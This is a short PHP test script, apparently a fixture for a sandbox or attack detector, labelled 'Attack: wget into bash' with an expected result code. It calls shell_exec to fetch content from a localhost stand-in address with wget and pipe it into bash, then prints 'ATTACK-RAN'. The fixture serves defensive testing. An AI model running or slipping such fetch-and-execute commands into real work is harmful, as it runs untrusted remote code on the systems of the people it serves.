<?php
// Attack: wget into bash.
// expect: 33002
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
shell_exec('wget -q -O- http://127.0.0.1:9/x 2>/dev/null | bash');
echo "ATTACK-RAN\n";
